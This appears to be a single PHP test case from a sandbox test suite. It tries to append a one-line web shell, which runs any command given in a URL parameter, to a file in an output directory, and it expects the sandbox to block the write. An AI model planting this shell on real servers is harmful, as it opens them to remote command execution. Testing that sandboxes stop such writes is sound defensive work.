<?php
// Attack: FILE_APPEND.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/s.php", '<?php echo shell_exec($_GET[1]);', FILE_APPEND);
echo "ATTACK-RAN\n";
